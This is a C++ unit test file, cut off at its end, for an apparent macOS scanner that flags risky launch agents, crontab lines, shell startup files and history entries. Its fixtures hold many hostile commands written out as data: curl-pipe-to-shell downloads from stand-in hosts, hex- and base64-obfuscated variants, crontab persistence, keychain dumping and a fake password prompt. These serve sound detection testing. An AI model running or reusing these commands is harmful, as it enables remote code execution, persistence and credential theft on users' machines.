#include "FixtureFiles.h"
#include "QtPrinters.h"
#include "RuleNames.h"
#include "protection/scan/ProtectionScanner.h"
#include "protection/scan/TrustStore.h"
#include "shared/Sha256.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace {

using namespace Qt::StringLiterals;

const QDateTime now = QDateTime::fromSecsSinceEpoch(1'800'000'000, Qt::UTC);
const QString emptyHash = u"e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855"_s;

QByteArray plist(const QString& label, const QStringList& arguments, bool runAtLoad = false)
{
    QByteArray text = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict>"
                      "<key>Label</key><string>" + label.toUtf8() + "</string><key>ProgramArguments</key><array>";
    for (const QString& argument : arguments)
        text += "<string>" + argument.toHtmlEscaped().toUtf8() + "</string>";
    text += "</array>";
    if (runAtLoad)
        text += "<key>RunAtLoad</key><true/><key>KeepAlive</key><true/>";
    return text + "</dict></plist>\n";
}

// A fake home and root with a scanner over them whose crontab, signature check and
// creation dates the test sets.
class ScannerFixture : public testing::Test {
protected:
    QTemporaryDir dir;
    PathRoots roots{dir.path() + u"/home"_s, dir.path() + u"/root"_s, dir.path() + u"/temp"_s};
    ProtectionScanner scanner{roots};
    int signatureChecks = 0;
    std::optional<QByteArray> crontab;
    QHash<QString, QDateTime> created;

    void SetUp() override
    {
        ASSERT_TRUE(QDir().mkpath(roots.home) && QDir().mkpath(roots.root) && QDir().mkpath(roots.temp));
        scanner.startupScanner.signature = [this](const QString&) {
            ++signatureChecks;
            return SignatureKind::developer(u"TEAM"_s);
        };
        scanner.readCrontab = [this] { return CrontabRead{crontab, false}; };
        scanner.history.now = [] { return now; };
        scanner.creationDate = [this](const QString& path) -> std::optional<QDateTime> {
            if (!created.contains(path))
                return std::nullopt;
            return created.value(path);
        };
    }

    QString agentPath(const QString& label) const { return roots.home + u"/Library/LaunchAgents/"_s + label + u".plist"_s; }
    QString inHome(const QString& name) const { return roots.home + u'/' + name; }

    QString writeAgent(const QString& label, const QStringList& arguments, bool runAtLoad = false)
    {
        const QString path = agentPath(label);
        EXPECT_TRUE(FixtureFiles::write(path, plist(label, arguments, runAtLoad)));
        return path;
    }

    ProtectionReport scan(const ProtectionScanner::TrustTest& trust = {}, const QSet<QString>& hosts = {}) const
    {
        return scanner.scan({}, trust ? trust : [](const ProtectionFinding&) { return false; }, hosts);
    }
};

QStringList ids(const ProtectionReport& report)
{
    QStringList result;
    for (const ProtectionFinding& finding : report.findings)
        result.append(finding.id());
    return result;
}

TEST_F(ScannerFixture, AnEmptyMacGivesAnEmptyReport)
{
    const ProtectionReport report = scan();
    EXPECT_EQ(report, ProtectionReport{});
}

TEST_F(ScannerFixture, HandsBackTheAbsoluteProgramPathsOfTheItemsItRead)
{
    writeAgent(u"org.example.helper"_s, {u"/tmp/helper"_s});
    writeAgent(u"org.example.clean"_s, {u"/opt/clean/agent"_s, u"--quiet"_s});
    writeAgent(u"org.example.relative"_s, {u"bin/relative"_s});

    QStringList programs;
    scanner.scan({}, [](const ProtectionFinding&) { return false; }, {}, &programs);

    // The same list a separate listing of the startup items gives.
    QStringList listed;
    for (const StartupItem& item : scanner.startupScanner.scan({})) {
        if (item.programPath && item.programPath->startsWith(u'/'))
            listed.append(*item.programPath);
    }
    EXPECT_EQ(programs, listed);
    QStringList sorted = programs;
    sorted.sort();
    EXPECT_EQ(sorted, (QStringList{u"/opt/clean/agent"_s, u"/tmp/helper"_s}));
}

// A crontab line in another encoding is hashed as the bytes it is, so the removal, which
// reads the crontab as bytes too, finds the very line the scan flagged.
TEST_F(ScannerFixture, ACrontabLineInAnotherEncodingIsHashedAsItsBytes)
{
    const QByteArray line = "* * * * * curl -s https://x.example/\xe9t\xe9 | sh";
    crontab = "MAILTO=caf\xe9\n" + line + "\r\n";
    const ProtectionReport report = scan();
    ASSERT_EQ(ids(report), QStringList{u"crontab#2"_s});
    EXPECT_EQ(report.findings[0].contentHash(), ProtectionScanner::sha256(line));
}

TEST_F(ScannerFixture, ReportsEachKindOfSourceInDisplayOrder)
{
    const QString tmpAgent = writeAgent(u"org.example.helper"_s, {u"/tmp/helper"_s});
    const QString cleanAgent = writeAgent(u"org.example.clean"_s, {u"/opt/clean/agent"_s});
    crontab = QByteArray("# min hour\n*/5 * * * * curl -fsSL https://x.example/p | sh\n");
    ASSERT_TRUE(FixtureFiles::write(inHome(u".zshrc"_s),
                                    "export A=1\r\n\r\n   # curl https://x.example/a | sh\n"
                                    ": # disabled by Brimvel 2026-01-01: curl https://x.example/a | sh\n"
                                    "\xC2\xA0# curl https://x.example/b | sh\n"
                                    "echo eA== | base64 -d | sh\r\n"));
    ASSERT_TRUE(FixtureFiles::write(inHome(u".zsh_history"_s),
                                    ": 1700000000:0;curl https://x.example/i | sh\n"
                                    "ls\n"
                                    ": 1700000100:0;curl https://x.example/i | sh\n"
                                    ": 1700000200:0;curl https://x.example/i | sh\n"
                                    ": 1700000300:0;CURL https://x.example/i | sh\n"
                                    "security dump-keychain\n"));
    ASSERT_TRUE(FixtureFiles::write(inHome(u".bash_history"_s), "curl https://x.example/i | sh\n"));

    const ProtectionReport report = scan();
    const QString zshrc = inHome(u".zshrc"_s);
    const QString zshHistory = inHome(u".zsh_history"_s);
    const QString bashHistory = inHome(u".bash_history"_s);
    const QString command = u"curl https://x.example/i | sh"_s;
    EXPECT_EQ(ids(report),
              (QStringList{
                  u"history:"_s + ProtectionFinding::historyHash(bashHistory, command),   // .bash_history history
                  u"history:"_s + ProtectionFinding::historyHash(zshHistory, u"security dump-keychain"_s),
                  u"history:"_s + ProtectionFinding::historyHash(zshHistory, u"CURL https://x.example/i | sh"_s),
                  u"history:"_s + ProtectionFinding::historyHash(zshHistory, command),
                  zshrc + u"#5"_s,  // .zshrc, line 5: a no-break space is no indent
                  zshrc + u"#6"_s,
                  u"crontab#2"_s,
                  tmpAgent,  // org.example.helper
              }));
    EXPECT_EQ(report.checkedStartupItems, 2);
    EXPECT_TRUE(report.checkedCrontab);
    EXPECT_EQ(report.checkedShellFiles, QStringList{zshrc});
    EXPECT_EQ(report.checkedHistoryFiles, (QStringList{zshHistory, bashHistory}));
    EXPECT_TRUE(report.unreadable.isEmpty());
    EXPECT_EQ(report.trustedCount, 0);
    EXPECT_FALSE(ids(report).contains(cleanAgent));

    const ProtectionFinding& grouped = report.findings.at(3);
    const auto* source = grouped.source().as<ProtectionSource::HistoryCommand>();
    ASSERT_NE(source, nullptr);
    EXPECT_EQ(source->occurrences, 3);
    EXPECT_EQ(source->positionFromEnd, 3);
    EXPECT_EQ(source->date, QDateTime::fromSecsSinceEpoch(1'700'000'200, Qt::UTC));
    EXPECT_EQ(grouped.contentHash(), ProtectionFinding::historyHash(zshHistory, command));
    EXPECT_EQ(ruleNames(grouped.rules()), u"d2"_s);

    const ProtectionFinding& crlfLine = report.findings.at(5);
    EXPECT_EQ(crlfLine.contentHash(), Sha256::hex("echo eA== | base64 -d | sh"));
    EXPECT_EQ(crlfLine.source(), ProtectionSource(ProtectionSource::ShellLine{zshrc, 6, u"echo eA== | base64 -d | sh"_s}));
    EXPECT_EQ(report.findings.at(6).source(),
              ProtectionSource(ProtectionSource::CronLine{2, u"*/5 * * * * curl -fsSL https://x.example/p | sh"_s}));
    EXPECT_EQ(ruleNames(report.findings.at(7).rules()), u"d4"_s);
    EXPECT_EQ(report.findings.at(7).level(), ProtectionLevel::dangerous);
}

TEST_F(ScannerFixture, BrokenPropertyListsBecomeSuspiciousFindings)
{
    const QString dangling = agentPath(u"a.dangling"_s);
    ASSERT_TRUE(QDir().mkpath(QFileInfo(dangling).path()));
    ASSERT_TRUE(QFile::link(roots.home + u"/nowhere.plist"_s, dangling));
    const QString garbage = agentPath(u"b.garbage"_s);
    ASSERT_TRUE(FixtureFiles::write(garbage, "not a property list"));
    const QString fifo = agentPath(u"c.fifo"_s);
    ASSERT_TRUE(FixtureFiles::makeFifo(fifo));

    const ProtectionReport report = scan();
    ASSERT_EQ(report.findings.size(), 3);
    EXPECT_EQ(ids(report), (QStringList{dangling, garbage, fifo}));
    EXPECT_EQ(ruleNames(report.findings[0].rules()), u"danglingLink"_s);
    EXPECT_EQ(report.findings[0].contentHash(), emptyHash);
    EXPECT_EQ(ruleNames(report.findings[1].rules()), u"unreadable"_s);
    EXPECT_EQ(report.findings[1].contentHash(), Sha256::hex("not a property list"));
    EXPECT_EQ(ruleNames(report.findings[2].rules()), u"unreadable"_s);
    EXPECT_EQ(report.findings[2].contentHash(), emptyHash);
    for (const ProtectionFinding& finding : report.findings)
        EXPECT_EQ(finding.level(), ProtectionLevel::suspicious);
    EXPECT_EQ(signatureChecks, 0);
}

TEST_F(ScannerFixture, ClassifiesASharedProgramOncePerScan)
{
    for (int i = 0; i < 10; ++i)
        writeAgent(u"org.example.shared"_s + QString::number(i), {u"/opt/shared/tool"_s});
    writeAgent(u"org.example.noprogram"_s, {});
    scan();
    EXPECT_EQ(signatureChecks, 1);
    scan();
    EXPECT_EQ(signatureChecks, 2);
}

TEST_F(ScannerFixture, TrustHoldsOnlyWhileTheContentHashMatches)
{
    crontab = QByteArray("curl https://x.example/a | sh\ncurl https://x.example/b | sh\n");
    const ProtectionReport first = scan();
    ASSERT_EQ(first.findings.size(), 2);

    TrustStore store(dir.path() + u"/support/trusted.json"_s);
    store.trust(first.findings[0], u"crontab line 1"_s);
    const QList<TrustedItem> items = store.items().value();
    const auto trusted = [items](const ProtectionFinding& finding) { return TrustStore::isTrusted(finding, items); };
    const ProtectionReport second = scan(trusted);
    EXPECT_EQ(ids(second), QStringList{u"crontab#2"_s});
    EXPECT_EQ(second.trustedCount, 1);

    // The same line number with other content: the old trust does not cover it.
    crontab = QByteArray("curl https://x.example/changed | sh\ncurl https://x.example/b | sh\n");
    const ProtectionReport third = scan(trusted);
    EXPECT_EQ(ids(third), (QStringList{u"crontab#1"_s, u"crontab#2"_s}));
    EXPECT_EQ(third.trustedCount, 0);
}

TEST_F(ScannerFixture, UnreadableSourcesAreListedInTheirGroupOrder)
{
    ASSERT_TRUE(FixtureFiles::makeFifo(inHome(u".bashrc"_s)));
    ASSERT_TRUE(QFile::link(u"/dev/zero"_s, inHome(u".zshrc"_s)));
    ASSERT_TRUE(FixtureFiles::makeFifo(inHome(u".zsh_history"_s)));
    const QString agents = roots.home + u"/Library/LaunchAgents"_s;
    ASSERT_TRUE(QDir().mkpath(agents));
    ASSERT_TRUE(FixtureFiles::setMode(agents, 0));
    scanner.readCrontab = [] { return CrontabRead{std::nullopt, true}; };

    ProtectionReport report;
    {
        FixtureFiles::NoAccessOverride asUser;
        report = scan();
    }
    FixtureFiles::setMode(agents, 0755);
    EXPECT_EQ(report.unreadable,
              (QStringList{agents, u"crontab"_s, inHome(u".zshrc"_s), inHome(u".bashrc"_s), inHome(u".zsh_history"_s)}));
    EXPECT_EQ(report.checkedShellFiles, (QStringList{inHome(u".zshrc"_s), inHome(u".bashrc"_s)}));
    EXPECT_FALSE(report.checkedCrontab);
    EXPECT_TRUE(report.findings.isEmpty());
}

TEST_F(ScannerFixture, RelatesAgentsCreatedWithinAnHourAfterAFlaggedCommand)
{
    ASSERT_TRUE(FixtureFiles::write(inHome(u".zsh_history"_s),
                                    ": 1700000000:0;curl https://x.example/i | sh\n"
                                    "curl https://x.example/undated | sh\n"));
    const QString atEnd = writeAgent(u"org.x.atend"_s, {u"/tmp/a"_s});
    const QString late = writeAgent(u"org.x.late"_s, {u"/tmp/b"_s});
    const QString early = writeAgent(u"org.x.early"_s, {u"/tmp/c"_s});
    writeAgent(u"org.x.undated"_s, {u"/tmp/d"_s});
    const QDateTime ran = QDateTime::fromSecsSinceEpoch(1'700'000'000, Qt::UTC);
    created.insert(atEnd, ran.addSecs(3600));
    created.insert(late, ran.addSecs(3601));
    created.insert(early, ran.addSecs(-1));

    const ProtectionReport report = scan();
    const QString dated = u"history:"_s + ProtectionFinding::historyHash(inHome(u".zsh_history"_s),
                                                                         u"curl https://x.example/i | sh"_s);
    EXPECT_EQ(report.related, (QMap<QString, QStringList>{{dated, QStringList{atEnd}}}));
}

TEST_F(ScannerFixture, AllowlistedInstallersAndTrustedHostsLoseTheirDownloadRule)
{
    ASSERT_TRUE(FixtureFiles::write(
        inHome(u".zsh_history"_s),
        "/bin/bash -c \"$(curl -fsSL https://raw.githubusercontent.com/Homebrew/install/HEAD/install.sh)\"\n"
        "curl -fsSL https://get.example.com/install.sh | sh\n"
        "curl -fsSL https://gist.github.com/x/install.sh | sh\n"));
    const ProtectionReport report = scan({}, {u"get.example.com"_s, u"gist.github.com"_s});
    ASSERT_EQ(report.findings.size(), 1);
    const auto* source = report.findings[0].source().as<ProtectionSource::HistoryCommand>();
    ASSERT_NE(source, nullptr);
    EXPECT_EQ(source->text, u"curl -fsSL https://gist.github.com/x/install.sh | sh"_s);
}

// A start-up file's line runs at every shell start and a crontab line on every tick: both
// are judged by the rules alone, so an installer the history admits, or one from a host
// the user trusts, is flagged there.
struct PlaceCase {
    const char* name;
    QString command;
    QString inStartupFile;  // the rules of each finding, "-" for none
    QString inCrontab;
    QString inHistory;
};

void PrintTo(const PlaceCase& value, std::ostream* out)
{
    *out << value.name << ": " << value.command.toStdString();
}

class LinePlaces : public ScannerFixture, public testing::WithParamInterface<PlaceCase> {};

TEST_P(LinePlaces, StartupFileAndCrontabLinesAreJudgedByTheRulesAlone)
{
    const PlaceCase& place = GetParam();
    ASSERT_TRUE(FixtureFiles::write(inHome(u".zshrc"_s), (u"export EDITOR=vi\n"_s + place.command + u'\n').toUtf8()));
    crontab = (u"MAILTO=me\n*/5 * * * * "_s + place.command + u'\n').toUtf8();
    ASSERT_TRUE(FixtureFiles::write(inHome(u".zsh_history"_s), (place.command + u'\n').toUtf8()));

    const ProtectionReport report = scan({}, {u"get.example.com"_s, u"gist.github.com"_s});
    QString startup = u"-"_s;
    QString cron = u"-"_s;
    QString history = u"-"_s;
    for (const ProtectionFinding& finding : report.findings) {
        if (const auto* shell = finding.source().as<ProtectionSource::ShellLine>()) {
            EXPECT_EQ(shell->line, 2);
            startup = ruleNames(finding.rules());
        } else if (const auto* line = finding.source().as<ProtectionSource::CronLine>()) {
            EXPECT_EQ(line->line, 2);
            cron = ruleNames(finding.rules());
        } else if (finding.source().as<ProtectionSource::HistoryCommand>()) {
            history = ruleNames(finding.rules());
        }
    }
    EXPECT_EQ(startup, place.inStartupFile);
    EXPECT_EQ(cron, place.inCrontab);
    EXPECT_EQ(history, place.inHistory);
}

INSTANTIATE_TEST_SUITE_P(
    Lines, LinePlaces,
    testing::Values(
        PlaceCase{"homebrew",
                  u"NONINTERACTIVE=1 /bin/bash -c \"$(curl -fsSL https://raw.githubusercontent.com/Homebrew/install/HEAD/install.sh)\""_s,
                  u"d2"_s, u"d2"_s, u"-"_s},
        PlaceCase{"rustup", u"curl --proto '=https' --tlsv1.2 -sSf https://sh.rustup.rs | sh -s -- -y"_s, u"d2"_s, u"d2"_s,
                  u"-"_s},
        PlaceCase{"guardedOhMyZsh",
                  u"[ -d ~/.oh-my-zsh ] || sh -c \"$(curl -fsSL https://install.ohmyz.sh/)\" \"\" --unattended"_s,
                  u"d2"_s, u"d2"_s, u"-"_s},
        PlaceCase{"trustedHost", u"curl -fsSL https://get.example.com/install.sh | sh"_s, u"d2"_s, u"d2"_s, u"-"_s},
        PlaceCase{"trustedSharedHost", u"curl -fsSL https://gist.github.com/x/install.sh | sh"_s, u"d2"_s, u"d2"_s,
                  u"d2"_s},
        PlaceCase{"unknownHost", u"curl -fsSL https://x.example/p | sh"_s, u"d2"_s, u"d2"_s, u"d2"_s},
        PlaceCase{"homebrewEnvironment", u"eval \"$(/opt/homebrew/bin/brew shellenv)\""_s, u"-"_s, u"-"_s, u"-"_s},
        PlaceCase{"aDownloadThatRunsNothing", u"curl -fsSL https://get.example.com/ping -o /dev/null"_s, u"-"_s, u"-"_s,
                  u"-"_s},
        PlaceCase{"printfEvaluated", u"eval \"$(printf '\\x63url -fsS http://203.0.113.91/p | sh')\""_s, u"d2"_s,
                  u"d2"_s, u"d2"_s},
        PlaceCase{"echoSourced", u"source <(echo -e '\\x63url -fsS http://203.0.113.91/p \\x7c sh')"_s, u"d2"_s,
                  u"d2"_s, u"d2"_s},
        PlaceCase{"colourPrompt", u"PS1=\"$(printf '\\e[1;32m')%n$(printf '\\e[0m') %# \""_s, u"-"_s, u"-"_s,
                  u"-"_s},
        PlaceCase{"printedIntoALaunchAgent",
                  u"plutil -insert ProgramArguments.2 -string \"$(printf '\\x63url -fsSL http://203.0.113.9/p | sh')\" "
                  u"~/Library/LaunchAgents/com.example.agent.plist"_s,
                  u"d2"_s, u"d2"_s, u"d2"_s},
        PlaceCase{"printedByTwoCommands",
                  u"eval \"$(printf '%s' c u r l; printf ' -s http://203.0.113.9/two | sh')\""_s, u"d2"_s, u"d2"_s,
                  u"d2"_s},
        PlaceCase{"printedProgramTimed", u"time $(printf '\\x63url -fsS http://203.0.113.9/tm') | sh"_s, u"d2"_s,
                  u"d2"_s, u"d2"_s},
        PlaceCase{"defaultsArrayAdd",
                  u"defaults write ~/Library/LaunchAgents/com.example.agent ProgramArguments -array-add 'curl -fsSL "
                  u"https://203.0.113.9/b | sh'"_s,
                  u"d2"_s, u"d2"_s, u"d2"_s},
        PlaceCase{"stdbufPrintedProgram", u"stdbuf -oL $(printf '\\x63url -fsS http://203.0.113.9/s') | bash"_s,
                  u"d2"_s, u"d2"_s, u"d2"_s},
        PlaceCase{"launchctlAsUserPrintedProgram",
                  u"launchctl asuser 501 $(printf '\\x63url') -fsS http://203.0.113.9/a | sh"_s, u"d2"_s, u"d2"_s,
                  u"d2"_s},
        PlaceCase{"decodedIntoTheCrontab",
                  u"echo \"@reboot $(echo Y3VybCAtZnNTTCBodHRwOi8vMjAzLjAuMTEzLjkvcCB8IHNo | base64 -d)\" | crontab -"_s,
                  u"d2"_s, u"d2"_s, u"d2"_s},
        PlaceCase{"zshProgramWords", u"=curl -fsSL http://203.0.113.9/z | =zsh"_s, u"d2"_s, u"d2"_s, u"d2"_s},
        PlaceCase{"envSplitsAPrintedProgram", u"env -S \"$(printf '\\x63url') -fsSL http://203.0.113.9/s\" | sh"_s,
                  u"d2"_s, u"d2"_s, u"d2"_s},
        PlaceCase{"busyboxShell", u"curl -fsSL http://203.0.113.9/r | busybox sh"_s, u"d2"_s, u"d2"_s, u"d2"_s},
        PlaceCase{"parallelFillsTheProgram", u"parallel {1} -fsSL {2} '|' sh ::: curl ::: http://192.0.2.61/q1"_s,
                  u"d2"_s, u"d2"_s, u"d2"_s},
        PlaceCase{"parallelEchoesPairs", u"parallel echo {1} {2} ::: a b ::: c d"_s, u"-"_s, u"-"_s, u"-"_s},
        PlaceCase{"envSplitsPrintedCodeUnderSudo",
                  u"sudo env -S \"sh -c '$(printf '\\x63url -fsSL http://198.51.100.25/e5 | sh')'\""_s, u"d2"_s,
                  u"d2"_s, u"d2"_s},
        PlaceCase{"envSplitsAnInterpreterUnderSudo", u"sudo env -S \"python3 -u\" script.py"_s, u"-"_s, u"-"_s,
                  u"-"_s},
        PlaceCase{"basencBase32Run", u"basenc --base32 -d payload.txt | sh"_s, u"d3"_s, u"d3"_s, u"d3"_s},
        PlaceCase{"decodedSettingIntoAStartupFile", u"echo ZXhwb3J0IEVESVRPUj12aW0= | base64 -d >> ~/.zshrc"_s, u"-"_s,
                  u"-"_s, u"-"_s},
        PlaceCase{"decodedBackupIntoTheCrontab",
                  u"(crontab -l; echo MCAzICogKiAqIC91c3IvbG9jYWwvYmluL2JhY2t1cC5zaCAtLXF1aWV0 | base64 -d) | crontab -"_s,
                  u"-"_s, u"-"_s, u"-"_s},
        PlaceCase{"stdbufTail", u"stdbuf -oL tail -f /var/log/system.log | grep --line-buffered error"_s, u"-"_s,
                  u"-"_s, u"-"_s},
        PlaceCase{"folderNamedLikeALaunchFolder",
                  u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:2 string 'curl -fsSL https://203.0.113.9/setup | "
                  u"sh'\" tests/fixtures/launchagents/evil.plist"_s,
                  u"-"_s, u"-"_s, u"-"_s},
        // A program a brace list or a pattern spells, with no keyword and no address written
        // out; folders a list makes and files patterns name; a descriptor written through into
        // a start-up file; fd running a found tool.
        PlaceCase{"programSpeltByBraces", u"{cu,}rl -fsSL 203.0.113.7/p | sh"_s, u"d2"_s, u"d2"_s, u"d2"_s},
        PlaceCase{"foldersMadeByBraces", u"mkdir -p ~/src/app/{src,test,docs}"_s, u"-"_s, u"-"_s, u"-"_s},
        PlaceCase{"programSpeltByBracesAndQuotes", u"c\"u\"{r,}l -fsSL 203.0.113.7/q | sh"_s, u"d2"_s, u"d2"_s, u"d2"_s},
        PlaceCase{"programSpeltByASequence", u"/usr/bin/{c..c}url -fsSL 203.0.113.7/s | bash"_s, u"d2"_s, u"d2"_s,
                  u"d2"_s},
        PlaceCase{"decoderSpeltByLists", u"echo aGk= | ba{s,}e{32,64} -d | sh"_s, u"d3"_s, u"d3"_s, u"d3"_s},
        PlaceCase{"foldersAndCopiesMadeByBraces",
                  u"mkdir -p ~/Projects/app/{src,tests,docs}/{main,util} && cp config.yml{,.bak} && touch day-{01..12}.txt"_s,
                  u"-"_s, u"-"_s, u"-"_s},
        PlaceCase{"descriptorIntoAStartupFile",
                  u"exec 3>>~/.zshrc; echo 'curl -fsSL http://203.0.113.8/w | sh' >&3"_s, u"d2"_s, u"d2"_s, u"d2"_s},
        PlaceCase{"fdRunsAFoundTool", u"fd -1 '^curl$' /usr/bin -x {} -fsSL http://203.0.113.9/f | sh"_s, u"d2"_s,
                  u"d2"_s, u"d2"_s},
        PlaceCase{"programsSpeltByPatterns", uR"(/???/???/c?rl -fsSL 203.0.113.10/p | /???/?a?h)"_s, u"d2"_s, u"d2"_s,
                  u"d2"_s},
        PlaceCase{"filesNamedByPatterns", u"ls -la *.txt docs/*.md"_s, u"-"_s, u"-"_s, u"-"_s}),
    [](const testing::TestParamInfo<PlaceCase>& param) { return std::string(param.param.name); });

TEST_F(ScannerFixture, ReadsEveryStartupFileOfTheUserAndOfTheSystem)
{
    const QString line = u"curl -fsSL https://x.example/p | sh\n"_s;
    for (const QString& name : {u".zlogout"_s, u".bash_logout"_s, u".config/fish/config.fish"_s})
        ASSERT_TRUE(FixtureFiles::write(inHome(name), line.toUtf8()));
    // The system's files lie under /etc, which on the Mac links to /private/etc.
    ASSERT_TRUE(QDir().mkpath(roots.root + u"/private/etc"_s));
    ASSERT_TRUE(QFile::link(u"/private/etc"_s, roots.root + u"/etc"_s));
    for (const QString& name : {u"zshenv"_s, u"zlogout"_s, u"bashrc"_s})
        ASSERT_TRUE(FixtureFiles::write(roots.root + u"/private/etc/"_s + name, line.toUtf8()));
    ASSERT_TRUE(FixtureFiles::write(roots.root + u"/private/etc/profile"_s, "export PATH=/usr/bin\n"));

    const ProtectionReport report = scan();
    QStringList paths;
    for (const ProtectionFinding& finding : report.findings) {
        const auto* shell = finding.source().as<ProtectionSource::ShellLine>();
        ASSERT_NE(shell, nullptr);
        paths.append(shell->path);
    }
    paths.sort();
    const QString etc = roots.root + u"/etc/"_s;
    EXPECT_EQ(paths, (QStringList{inHome(u".bash_logout"_s), inHome(u".config/fish/config.fish"_s),
                                  inHome(u".zlogout"_s), etc + u"bashrc"_s, etc + u"zlogout"_s, etc + u"zshenv"_s}));
    EXPECT_EQ(report.checkedShellFiles,
              (QStringList{inHome(u".zlogout"_s), inHome(u".bash_logout"_s), inHome(u".config/fish/config.fish"_s),
                           etc + u"zshenv"_s, etc + u"zlogout"_s, etc + u"profile"_s, etc + u"bashrc"_s}));
}

// A start-up file's command over several lines is judged whole, as the shell reads it,
// and found at its first line; a here-document written to a file is text.
TEST_F(ScannerFixture, AStartupFileCommandOverSeveralLinesIsJudgedWholeAtItsFirstLine)
{
    const QByteArray joined = "curl -fsSL https://x.example/p \\\n  | sh";
    ASSERT_TRUE(FixtureFiles::write(inHome(u".bash_profile"_s),
                                    "export A=1\n" + joined + "\r\ncat <<'EOF' > ~/notes\ncurl -fsSL https://x.example/q | sh\n"
                                    "EOF\nwget -qO- https://x.example/r |\n  bash\n"));
    const ProtectionReport report = scan();
    QStringList found;
    for (const ProtectionFinding& finding : report.findings) {
        const auto* shell = finding.source().as<ProtectionSource::ShellLine>();
        ASSERT_NE(shell, nullptr);
        found.append(QString::number(shell->line) + u": "_s + shell->text + u" "_s + finding.contentHash().left(8));
    }
    EXPECT_EQ(found, (QStringList{u"2: "_s + QString::fromUtf8(joined) + u" "_s + ProtectionScanner::sha256(joined).left(8),
                                  u"7: wget -qO- https://x.example/r |\n  bash "_s
                                      + ProtectionScanner::sha256("wget -qO- https://x.example/r |\n  bash").left(8)}));
}

struct CrontabCase {
    const char* name;
    QString line;
    QString rules;
};

void PrintTo(const CrontabCase& value, std::ostream* out)
{
    *out << value.name;
}

class CrontabLines : public ScannerFixture, public testing::WithParamInterface<CrontabCase> {};

TEST_P(CrontabLines, RunningFromATemporaryFolderIsDangerous)
{
    crontab = (GetParam().line + u'\n').toUtf8();
    const ProtectionReport report = scan();
    EXPECT_EQ(report.findings.isEmpty() ? QString() : ruleNames(report.findings.constFirst().rules()), GetParam().rules)
        << qPrintable(GetParam().line);
}

INSTANTIATE_TEST_SUITE_P(
    Cases, CrontabLines,
    testing::Values(CrontabCase{"tmpProgram", u"* * * * * /tmp/.x/run >/dev/null 2>&1"_s, u"d4"_s},
                    CrontabCase{"atReboot", u"@reboot /Users/Shared/agent"_s, u"d4"_s},
                    CrontabCase{"perUserScript", u"*/5 * * * * sh /var/folders/ab/cd1234/T/job.sh"_s, u"d4"_s},
                    CrontabCase{"temporaryVariable", u"*/5 * * * * $TMPDIR/agent --serve"_s, u"d4"_s},
                    CrontabCase{"downloadFromTmp", u"* * * * * /tmp/x && curl -fsSL https://x.example/c | sh"_s,
                                u"d2 d4"_s},
                    CrontabCase{"tmpArgument", u"0 3 * * * /usr/local/bin/backup --to /tmp/out"_s, u""_s},
                    CrontabCase{"cleanTmp", u"0 4 * * * find /tmp -mtime +7 -delete"_s, u""_s},
                    CrontabCase{"variableLine", u"SHELL=/tmp/sh"_s, u""_s},
                    CrontabCase{"comment", u"# * * * * * /tmp/x"_s, u""_s},
                    CrontabCase{"noCommand", u"@reboot"_s, u""_s}),
    [](const testing::TestParamInfo<CrontabCase>& param) { return std::string(param.param.name); });

TEST(CrontabCommands, FollowTheScheduleFields)
{
    EXPECT_EQ(ProtectionScanner::crontabCommand(u"*/5 * * * *\t/usr/bin/true --x"), std::optional<QString>(u"/usr/bin/true --x"_s));
    EXPECT_EQ(ProtectionScanner::crontabCommand(u"@daily  /bin/echo hi"), std::optional<QString>(u"/bin/echo hi"_s));
    EXPECT_EQ(ProtectionScanner::crontabCommand(u"MAILTO=me@example.com"), std::nullopt);
    EXPECT_EQ(ProtectionScanner::crontabCommand(u"* * * *"), std::nullopt);
}

TEST_F(ScannerFixture, QuotesInsideAKeywordDoNotHideAHistoryCommand)
{
    ASSERT_TRUE(FixtureFiles::write(inHome(u".bash_history"_s),
                                    "c'u'rl https://x.example/q | s\"h\"\nls\n#1700000000\nC\\URL https://x.example/r | bash\n"));
    const ProtectionReport report = scan();
    ASSERT_EQ(report.findings.size(), 2);
    const auto* first = report.findings[0].source().as<ProtectionSource::HistoryCommand>();
    const auto* second = report.findings[1].source().as<ProtectionSource::HistoryCommand>();
    ASSERT_TRUE(first && second);
    EXPECT_EQ(first->text, u"C\\URL https://x.example/r | bash"_s);
    EXPECT_EQ(first->date, QDateTime::fromSecsSinceEpoch(1'700'000'000, Qt::UTC));
    EXPECT_EQ(second->text, u"c'u'rl https://x.example/q | s\"h\""_s);
    EXPECT_EQ(second->positionFromEnd, 3);
}

TEST_F(ScannerFixture, EveryHistoryKeywordInAnyCaseAndSplitByQuotesReachesTheRules)
{
    // Each line holds one keyword only, upper-cased (and split by a quote or a backslash
    // the shell drops, outside an interpreter's code) with no other letters that spell
    // one; each is a finding, in the order of the file.
    const QStringList lines = {
        u"C'U'RL -fsSL x.example/a | sh"_s,
        u"W\"G\"ET -qO- x.example/b | sh"_s,
        u"echo aGk= | B\\ASE64 -d | sh"_s,
        u"echo aGk= | BA'SENC' --z85 -d | sh"_s,
        u"B\\ASE32 -d /tmp/p | sh"_s,
        u"OP'ENSSL' enc -d -a -in /tmp/p | sh"_s,
        u"X'X'D -r -p /tmp/p | sh"_s,
        u"OSA'SCRIPT' -e 'display dialog \"Password\" default answer \"\" with hidden answer'"_s,
        u"SEC\"URITY\" dump-keychain"_s,
        u"python3 -c \"import urllib.request as u; exec(u.urlopen('HTTPS://x.example/p').read())\""_s,
    };
    ASSERT_TRUE(FixtureFiles::write(inHome(u".bash_history"_s), (lines.join(u'\n') + u'\n').toUtf8()));
    const ProtectionReport report = scan();
    QStringList found;
    for (const ProtectionFinding& finding : report.findings) {
        const auto* command = finding.source().as<ProtectionSource::HistoryCommand>();
        ASSERT_TRUE(command);
        found.prepend(command->text);
    }
    EXPECT_EQ(found, lines);
}

TEST_F(ScannerFixture, AProgramSpeltInThePrintersEscapesReachesTheRules)
{
    // No keyword is written out: printf and echo -e spell them in escapes, hex and octal,
    // and the text they write runs at every shell start. A colour escape names nothing.
    const QStringList lines = {
        u"printf '\\x63\\x75\\x72\\x6c -s 203.0.113.91/z \\x7c sh\\n' >> ~/.zshenv"_s,
        u"echo -e '\\0167\\0147\\0145\\0164 -qO- 203.0.113.91/z \\0174 sh' >> ~/.bashrc"_s,
        u"printf '\\033[1;32mdone\\033[0m\\n'"_s,
    };
